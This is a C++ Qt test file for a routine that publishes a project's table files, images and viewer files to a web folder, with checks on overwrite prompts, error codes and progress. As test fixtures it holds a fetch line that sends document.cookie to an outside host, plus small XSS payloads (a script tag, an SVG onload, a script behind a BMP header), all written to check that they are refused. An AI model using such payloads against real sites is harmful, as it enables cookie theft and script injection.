/*
 * Exercises CopyWebFiles, which publishes a project's table files, its images folder and the
 * viewer's files into a target folder. Before each test, init rebuilds a project folder, a program
 * folder holding the viewer and a ProjectState pointing at both, all under one temporary root, and
 * resets the scripted prompts. A test then adds files or links, calls CopyWebFiles with a target
 * and the two options, and turns the result into a code with copyCode. It then compares the files
 * left in the target, their bytes, the refused list and the prompts recorded. Each data-driven
 * test gets its rows from the _data function of the same name.
 */
#include "testsupport.h"

#include "web/copywebfiles.h"

#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QTemporaryDir>
#include <QtTest>

using namespace corvetta;
using namespace corvetta::test;

namespace {

// Creates missing parent folders first, so a nested path such as images/deep/er/plan.gif takes one
// call; WriteOnly replaces any earlier content.
void writeFile(const QString &path, const QByteArray &bytes)
{
    QDir().mkpath(QFileInfo(path).absolutePath());
    QFile f(path);
    QVERIFY(f.open(QIODevice::WriteOnly));
    f.write(bytes);
}

// Returns a marker rather than an empty array for a file that cannot be opened, so a file missing
// from the target does not compare equal to an empty source such as empty.jpg.
QByteArray readFile(const QString &path)
{
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray("<missing>");
}

// A small table file holding one text, as the program writes it.
QByteArray tableFile(const QString &text)
{
    // ptfLines adds the BOM and CR LF; only the quoted text differs between files, so each copied
    // table can be matched to its source by its bytes.
    return ptfLines({"/* Portable Table Format 1.0 */", "porTables[porTables.length] = new Array(", "\"Name\",",
                     "\"" + text + "\",", "1);"});
}

// Stand-ins for pictures: the first bytes of a JPEG or GIF file, then anything.
QByteArray jpeg(const QByteArray &rest)
{
    // Only the leading bytes count for the picture checks; rest pads the file, e.g. QByteArray(3
    // << 20, 'x') adds 3,145,728 bytes.
    return "\xFF\xD8\xFF\xE0" + rest;
}
QByteArray gif(const QByteArray &rest)
{
    return "GIF89a" + rest;
}

// Every file below `dir`, relative, sorted.
QStringList filesBelow(const QString &dir)
{
    QStringList out;
    // Hidden files are listed too, but folders are not, so an empty folder left in the target is
    // checked separately with QFileInfo.
    QDirIterator it(dir, QDir::Files | QDir::Hidden, QDirIterator::Subdirectories);
    while (it.hasNext())
        out.append(QDir(dir).relativeFilePath(it.next()));
    out.sort();
    return out;
}

} // namespace

// The three folders share one temporary root that lives for the whole test object; init empties
// and refills it before each test function.
class TestCopyWebFiles : public QObject {
    Q_OBJECT

    QTemporaryDir m_root;
    // Handed to each CopyWebFiles call; some tests change projectDirectory to set up a failure,
    // and init restores it.
    ProjectState m_state;
    // Holds the scripted answers (confirmAnswers, defaultConfirm) and records every prompt shown;
    // most tests require records to stay empty, meaning the copy asked nothing.
    ScriptedPrompts m_prompts;

    // Called with no name, these give the folder's own path, which the tests use as a target and
    // for the state's directories.
    QString project(const QString &name = {}) const { return QDir(m_root.filePath("project")).filePath(name); }
    QString program(const QString &name = {}) const { return QDir(m_root.filePath("program")).filePath(name); }
    QString target(const QString &name = {}) const { return QDir(m_root.filePath("site")).filePath(name); }

private slots:
    void init()
    {
        QVERIFY(m_root.isValid());
        // Removes the root itself as well, then mkpath recreates it empty, so the target, outside
        // and plain folders from the previous test cannot leak into this one.
        QDir(m_root.path()).removeRecursively();
        QDir().mkpath(m_root.path());
        writeFile(project("stations.ptf"), tableFile("stations"));
        writeFile(project("LINES.PTF"), tableFile("lines"));
        writeFile(project("town.ppr"), tableFile("project"));
        // Neither notes.txt nor webloader.htm is a table file, and no expected list contains them;
        // README.md and tools/build.js below the viewer are never expected among the viewer files
        // either.
        writeFile(project("notes.txt"), "not published");
        writeFile(project("webloader.htm"), "only the viewer's pages are published");
        writeFile(program("CorvettaView/index.htm"), "start page");
        writeFile(program("CorvettaView/app.js"), "script");
        writeFile(program("CorvettaView/viewer.css"), "style");
        writeFile(program("CorvettaView/favicon.ico"), "icon");
        writeFile(program("CorvettaView/README.md"), "not delivered");
        writeFile(program("CorvettaView/tools/build.js"), "not delivered");
        // Directories are stored cleaned, without trailing separators or dot segments.
        m_state = ProjectState();
        m_state.projectFilePath = project("town.ppr");
        m_state.projectDirectory = QDir::cleanPath(project());
        m_state.programDirectory = QDir::cleanPath(program());
        m_prompts = ScriptedPrompts();
    }

    void copiesTheChosenFiles_data()
    {
        QTest::addColumn<bool>("withImages");
        QTest::addColumn<bool>("projectFiles");
        QTest::addColumn<bool>("viewerFiles");
        QTest::addColumn<QStringList>("expected");
        // Names are relative to the target and sorted by the test; LINES.PTF keeps its upper-case
        // name in the copy.
        const QStringList projectFiles = {"LINES.PTF", "stations.ptf", "town.ppr"};
        // Images keep their sub-folders below images/ in the target.
        const QStringList images = {"images/deep/er/plan.gif", "images/line_map_1.jpg"};
        const QStringList viewer = {"app.js", "favicon.ico", "index.htm", "viewer.css"};
        QTest::newRow("project without images") << false << true << false << projectFiles;
        QTest::newRow("project with nested images") << true << true << false << QStringList(projectFiles + images);
        // withImages is true here but projectFiles is false, so the pictures exist yet are not
        // published: they go only with the project files.
        QTest::newRow("viewer only") << true << false << true << viewer;
        QTest::newRow("both") << true << true << true << QStringList(projectFiles + images + viewer);
    }
    void copiesTheChosenFiles()
    {
        QFETCH(bool, withImages);
        QFETCH(bool, projectFiles);
        QFETCH(bool, viewerFiles);
        QFETCH(QStringList, expected);
        if (withImages) {
            // A picture of 3 MiB plus its four header bytes, next to a small GIF two folders deep.
            writeFile(project("images/line_map_1.jpg"), jpeg(QByteArray(3 << 20, 'x')));
            writeFile(project("images/deep/er/plan.gif"), gif("plan"));
            // An empty folder, which filesBelow cannot see; it is checked after the copy.
            QDir().mkpath(project("images/empty"));
        }
        QCOMPARE(copyCode(CopyWebFiles(m_state, m_prompts, target(), projectFiles, viewerFiles)), int(CopySucceeded));
        expected.sort();
        QCOMPARE(filesBelow(target()), expected);
        for (const QString &f : std::as_const(expected)) {
            // Viewer files land at the top of the target, so their source is looked up under
            // CorvettaView; every other file comes from the same relative path in the project.
            const bool fromViewer = QStringList({"app.js", "favicon.ico", "index.htm", "viewer.css"}).contains(f);
            const QString source = fromViewer ? program("CorvettaView/" + f) : project(f);
            QCOMPARE(readFile(target(f)), readFile(source));
        }
        // The folder must be recreated only when pictures are published; the "viewer only" row
        // writes images but has projectFiles false, so images/empty must not exist.
        QCOMPARE(QFileInfo(target("images/empty")).isDir(), withImages && projectFiles);
        // The target was empty, so no overwrite question may be asked.
        QVERIFY(m_prompts.records.isEmpty());
    }

    void doesNothingWithoutTargetOrOption_data()
    {
        QTest::addColumn<QString>("targetText");
        QTest::addColumn<bool>("projectFiles");
        QTest::addColumn<bool>("viewerFiles");
        QTest::newRow("no option") << "site" << false << false;
        QTest::newRow("empty target") << "" << true << true;
        QTest::newRow("blank target") << "   " << true << true;
    }
    void doesNothingWithoutTargetOrOption()
    {
        QFETCH(QString, targetText);
        QFETCH(bool, projectFiles);
        QFETCH(bool, viewerFiles);
        // A blank or empty target is passed unchanged; "site" becomes the same path that target()
        // names, so the check below sees whether anything was created.
        const QString t = targetText.trimmed().isEmpty() ? targetText : m_root.filePath(targetText);
        // With no target or no option chosen, the call succeeds and does nothing, rather than
        // failing.
        QCOMPARE(copyCode(CopyWebFiles(m_state, m_prompts, t, projectFiles, viewerFiles)), int(CopySucceeded));
        QVERIFY(!QFileInfo::exists(target()));
        QVERIFY(m_prompts.records.isEmpty());
    }

    void asksOnceBeforeReplacing_data()
    {
        QTest::addColumn<bool>("answer");
        QTest::newRow("No") << false;
        QTest::newRow("Yes") << true;
    }
    void asksOnceBeforeReplacing()
    {
        QFETCH(bool, answer);
        // One existing project file and one existing viewer file, both counted in a single
        // question.
        writeFile(target("stations.ptf"), "old stations");
        writeFile(target("index.htm"), "old start page");
        // One scripted answer, for the one confirmation the test expects.
        m_prompts.confirmAnswers = {answer};
        const int result = copyCode(CopyWebFiles(m_state, m_prompts, target(), true, true));
        QCOMPARE(m_prompts.records.size(), 1);
        QCOMPARE(m_prompts.records[0].kind, PromptRecord::Confirm);
        QVERIFY2(m_prompts.records[0].text.startsWith("2 files already exist in "),
                 qPrintable(m_prompts.records[0].text));
        if (answer) {
            QCOMPARE(result, int(CopySucceeded));
            QCOMPARE(readFile(target("stations.ptf")), tableFile("stations"));
            QCOMPARE(readFile(target("index.htm")), QByteArray("start page"));
            // 7 = 3 project files + 4 viewer files; the replaced files are overwritten, not added
            // again.
            QCOMPARE(filesBelow(target()).size(), 7);
        } else {
            // Declining cancels the whole copy before anything is written: the old files keep
            // their bytes and no new files appear.
            QCOMPARE(result, int(CopyCancelled));
            QCOMPARE(readFile(target("stations.ptf")), QByteArray("old stations"));
            QCOMPARE(filesBelow(target()), QStringList({"index.htm", "stations.ptf"}));
        }
    }

    void replacesWithoutQuestionWhenTold()
    {
        writeFile(target("stations.ptf"), "old stations");
        // Replace skips the question although stations.ptf already exists.
        QCOMPARE(copyCode(CopyWebFiles(m_state, m_prompts, target(), true, false, OverwritePolicy::Replace)),
                 int(CopySucceeded));
        QCOMPARE(readFile(target("stations.ptf")), tableFile("stations"));
        QVERIFY(m_prompts.records.isEmpty());
    }

    void copyingAProjectIntoItsOwnFolderKeepsItsFiles()
    {
        // Target and project folder are the same: the files copied onto themselves keep their
        // contents, no question is asked, and the viewer's start page is added beside them.
        QCOMPARE(copyCode(CopyWebFiles(m_state, m_prompts, project(), true, true)), int(CopySucceeded));
        QVERIFY(m_prompts.records.isEmpty());
        QCOMPARE(readFile(project("stations.ptf")), tableFile("stations"));
        QCOMPARE(readFile(project("index.htm")), QByteArray("start page"));
    }

    void aTargetInsideTheImagesFolderIsNotCopiedIntoItself()
    {
        writeFile(project("images/line_map_1.jpg"), jpeg("map"));
        const QString inside = project("images/site");
        // The second run finds the first run's copy inside images/site; Replace keeps it from
        // asking, and the expected list shows that the copy does not nest into itself.
        for (int run = 0; run < 2; ++run)
            QCOMPARE(copyCode(CopyWebFiles(m_state, m_prompts, inside, true, false, OverwritePolicy::Replace)),
                     int(CopySucceeded));
        // Only the project's own picture appears under images/, with no images/site/... below it.
        QCOMPARE(filesBelow(inside), QStringList({"LINES.PTF", "images/line_map_1.jpg", "stations.ptf", "town.ppr"}));
    }

    // A project that came from someone else: table files carrying code, and links to files
    // and folders elsewhere on the computer.
    void leavesOutWhatIsNoTableOrLeadsOutside()
    {
        // Outside the project folder but under the same temporary root, so init removes it before
        // the next test.
        const QString outside = m_root.filePath("outside");
        writeFile(outside + "/secret.txt", "secret");
        writeFile(outside + "/pics/a.jpg", jpeg("secret picture"));
        writeFile(outside + "/evil.ptf", tableFile("secret table"));
        // A table file with code before its table, and below it one with no table at all; both are
        // refused as not table files.
        writeFile(project("line_graphic.ptf"), "alert(document.cookie);" + tableFile("read by the program"));
        writeFile(project("prefs.ptf"), "fetch('https://elsewhere.test/'+document.cookie)");
        // A link leading out of the project is refused, while inside.ptf, a link to a project
        // file, is published with that file's content.
        QVERIFY(QFile::link(outside + "/evil.ptf", project("linked.ptf")));
        QVERIFY(QFile::link(project("stations.ptf"), project("inside.ptf")));
        writeFile(project("images/own.jpg"), jpeg("own picture"));
        QVERIFY(QFile::link(outside + "/secret.txt", project("images/secret.jpg")));
        QVERIFY(QFile::link(outside + "/pics", project("images/pics")));
        // again.jpg links to a picture inside the project and is published like own.jpg;
        // secret.jpg and the pics folder link outside and are refused.
        QVERIFY(QFile::link(project("images/own.jpg"), project("images/again.jpg")));

        ResultOf<WebCopy> copied = CopyWebFiles(m_state, m_prompts, target(), true, false, OverwritePolicy::Ask);
        // The allowed files are still copied, but the result is CopyFilesRefused, which copyCode
        // expects to carry no error message.
        QCOMPARE(copyCode(copied), int(CopyFilesRefused));
        QList<RefusedFile> refused = copied.value.refused;
        // Compared in exactly this order: the top-level names alphabetically, then the entries of
        // the images folder.
        QCOMPARE(refused, QList<RefusedFile>({{"line_graphic.ptf", RefusedFile::NotATableFile},
                                              {"linked.ptf", RefusedFile::LeadsOutside},
                                              {"prefs.ptf", RefusedFile::NotATableFile},
                                              {"images/pics", RefusedFile::LeadsOutside},
                                              {"images/secret.jpg", RefusedFile::LeadsOutside}}));
        QCOMPARE(filesBelow(target()), QStringList({"LINES.PTF", "images/again.jpg", "images/own.jpg", "inside.ptf",
                                                    "stations.ptf", "town.ppr"}));
        QCOMPARE(readFile(target("inside.ptf")), tableFile("stations"));
        QCOMPARE(readFile(target("images/again.jpg")), jpeg("own picture"));
        QVERIFY(!QFileInfo::exists(target("images/pics")));
        // refusedFilesList gives one "name: reason" line per refused file, in the order of the
        // list.
        QCOMPARE(refusedFilesList(refused).split('\n').first(), QString("line_graphic.ptf: not a valid table file"));
        QCOMPARE(refusedFilesList(refused).split('\n').last(),
                 QString("images/secret.jpg: a link to a place outside the project folder"));
        // unsafeTableFiles looks only at the project's table files, so it yields the first three
        // entries, without the refusals from images.
        QCOMPARE(unsafeTableFiles(project()), refused.mid(0, 3));

        // The images folder itself a link elsewhere.
        QDir(project("images")).removeRecursively();
        QDir(target()).removeRecursively();
        // With images itself a link outside, the whole folder is refused as one entry and nothing
        // of it is created in the target.
        QVERIFY(QFile::link(outside + "/pics", project("images")));
        copied = CopyWebFiles(m_state, m_prompts, target(), true, false, OverwritePolicy::Ask);
        QCOMPARE(copyCode(copied), int(CopyFilesRefused));
        refused = copied.value.refused;
        QCOMPARE(refused.last(), RefusedFile({"images", RefusedFile::LeadsOutside}));
        QVERIFY(!QFileInfo::exists(target("images")));
        QVERIFY(m_prompts.records.isEmpty());
    }

    // An images folder someone filled with pages, scripts and drawings a browser would run,
    // some dressed up as pictures: only real pictures with a picture's name are published.
    void publishesOnlyPicturesFromTheImagesFolder()
    {
        // The explicit lengths keep the zero bytes inside the literals, where a plain C-string
        // constructor would stop.
        const QByteArray png("\x89PNG\r\n\x1A\n\0\0\0\rIHDR", 16);
        QByteArray bmp("BM\0\0\0\0\0\0\0\0\x36\0\0\0\x28\0\0\0", 18);
        const QByteArray page("<html><script>alert(1)</script></html>");
        const QByteArray drawing("<svg xmlns='http://www.w3.org/2000/svg' onload='alert(1)'/>");
        // Name and bytes must both fit: a picture's name over a page's or drawing's bytes, a
        // picture's bytes under a page's name, an empty file, and a bmp holding only its first two
        // bytes or those followed by a script are all refused.
        const QMap<QString, QByteArray> files = {
            {"images/line_map_1.jpg", jpeg("map")},
            {"images/Plan.JPEG", jpeg("plan")},
            {"images/old/plan.gif", gif("old plan")},
            {"images/photo.png", png + "rest"},
            {"images/scan.bmp", bmp + "rest"},
            {"images/index.htm", page},
            {"images/viewer.js", "alert(1)"},
            {"images/drawing.svg", drawing},
            {"images/drawing.jpg", drawing},
            {"images/page.gif", page},
            {"images/picture.htm", jpeg("a picture's bytes under a page's name")},
            {"images/notes.txt", "notes"},
            {"images/empty.jpg", ""},
            {"images/short.bmp", "BM"},
            {"images/fake.bmp", "BM<script>alert(1)</script>"},
        };
        for (auto it = files.cbegin(); it != files.cend(); ++it)
            writeFile(project(it.key()), it.value());

        ResultOf<WebCopy> copied = CopyWebFiles(m_state, m_prompts, target(), true, false, OverwritePolicy::Replace);
        QCOMPARE(copyCode(copied), int(CopyFilesRefused));
        QList<RefusedFile> refused = copied.value.refused;
        // Upper-case extensions such as .JPEG count, and pictures in sub-folders of images are
        // published too.
        const QStringList published = {"images/Plan.JPEG", "images/line_map_1.jpg", "images/old/plan.gif",
                                       "images/photo.png", "images/scan.bmp"};
        QCOMPARE(filesBelow(target()),
                 QStringList({"LINES.PTF"}) + published + QStringList({"stations.ptf", "town.ppr"}));
        for (const QString &name : published)
            QCOMPARE(readFile(target(name)), files.value(name));
        // Every refusal in this folder carries NotAPicture; the names come back in sorted order.
        QStringList refusedNames;
        for (const RefusedFile &f : std::as_const(refused)) {
            QCOMPARE(f.reason, RefusedFile::NotAPicture);
            refusedNames.append(f.name);
        }
        QCOMPARE(refusedNames,
                 QStringList({"images/drawing.jpg", "images/drawing.svg", "images/empty.jpg", "images/fake.bmp",
                              "images/index.htm", "images/notes.txt", "images/page.gif", "images/picture.htm",
                              "images/short.bmp", "images/viewer.js"}));
        QVERIFY(refusedFilesList(refused).contains("images/index.htm: not a picture the viewer can show"));
    }

    void failuresGiveTheirNumber_data()
    {
        QTest::addColumn<QString>("fault");
        QTest::addColumn<int>("expected");
        // Each row names a condition set up in the test below and the CopyWebFilesCode it must
        // produce.
        QTest::newRow("target below a file") << "target below a file" << int(CopyTargetNotCreated);
        QTest::newRow("no project open") << "no project open" << int(CopyNoProjectDirectory);
        QTest::newRow("project folder gone") << "project folder gone" << int(CopyNoProjectDirectory);
        QTest::newRow("viewer missing") << "viewer missing" << int(CopyNoViewerDirectory);
        QTest::newRow("images folder blocked") << "images folder blocked" << int(CopyFolderNotCreated);
        QTest::newRow("target file blocked") << "target file blocked" << int(CopyWriteFailed);
    }
    void failuresGiveTheirNumber()
    {
        QFETCH(QString, fault);
        QFETCH(int, expected);
        QString t = target();
        if (fault == "target below a file") {
            // A plain file where the target's parent folder should be, so the target folder cannot
            // be created.
            writeFile(m_root.filePath("plain"), "a file");
            t = m_root.filePath("plain/site");
        } else if (fault == "no project open") {
            m_state.projectDirectory.clear();
        } else if (fault == "project folder gone") {
            // A project folder that does not exist gives the same code as having no project folder
            // at all.
            m_state.projectDirectory = m_root.filePath("gone");
        } else if (fault == "viewer missing") {
            QDir(program("CorvettaView")).removeRecursively();
        } else if (fault == "images folder blocked") {
            writeFile(project("images/a.jpg"), jpeg("a"));
            // A file named images in the target stops the images folder from being created there.
            writeFile(target("images"), "a file where the folder goes");
        } else if (fault == "target file blocked") {
            // A folder under the name of a project file stops that file from being written.
            QDir().mkpath(target("stations.ptf"));
        }
        // Confirms any overwrite question, so the copy runs on until the blocked step.
        m_prompts.defaultConfirm = true;
        QCOMPARE(copyCode(CopyWebFiles(m_state, m_prompts, t, true, true)), expected);
        if (fault == "target file blocked") // the files before the failure stay
            QCOMPARE(readFile(target("LINES.PTF")), tableFile("lines"));
        // Every failure code gets a message that holds its number.
        QCOMPARE(copyErrorMessage(expected), QString("Error during copying (%1)").arg(expected));
    }

    void reportsProgressAndCanBeCancelled()
    {
        writeFile(project("images/big.jpg"), jpeg(QByteArray(3 << 20, 'x')));
        QList<QPair<qint64, qint64>> steps;
        // The callback gets the bytes done and the total bytes; returning true lets the copy go
        // on.
        QCOMPARE(copyCode(CopyWebFiles(m_state, m_prompts, target(), true, false, OverwritePolicy::Ask,
                                       [&steps](qint64 done, qint64 total) {
                                           steps.append({done, total});
                                           return true;
                                       })),
                 int(CopySucceeded));
        // The total counts only project bytes, the three tables and the picture; notes.txt and
        // webloader.htm are not copied, and the viewer is off here.
        const qint64 total = jpeg(QByteArray(3 << 20, 'x')).size() +
                             (tableFile("stations") + tableFile("lines") + tableFile("project")).size();
        // At least a start report, an end report and some in between; the count of bytes done
        // never goes down.
        QVERIFY(steps.size() >= 4);
        QCOMPARE(steps.first(), qMakePair(qint64(0), total));
        QCOMPARE(steps.last(), qMakePair(total, total));
        for (int i = 1; i < steps.size(); ++i)
            QVERIFY(steps[i].first >= steps[i - 1].first);

        // The target is emptied so that whatever the cancelled run leaves behind can be listed
        // exactly.
        QDir(target()).removeRecursively();
        int calls = 0;
        QCOMPARE(copyCode(CopyWebFiles(m_state, m_prompts, target(), true, false, OverwritePolicy::Ask,
                                       [&calls](qint64, qint64) { return ++calls < 3; })),
                 int(CopyCancelled));
        // What was copied before the cancel stays; the file being copied is not left half-written.
        QCOMPARE(filesBelow(target()), QStringList({"LINES.PTF"}));
    }
};

// Runs with a non-GUI application object, since no window is created.
QTEST_GUILESS_MAIN(TestCopyWebFiles)
#include "tst_copywebfiles.moc"
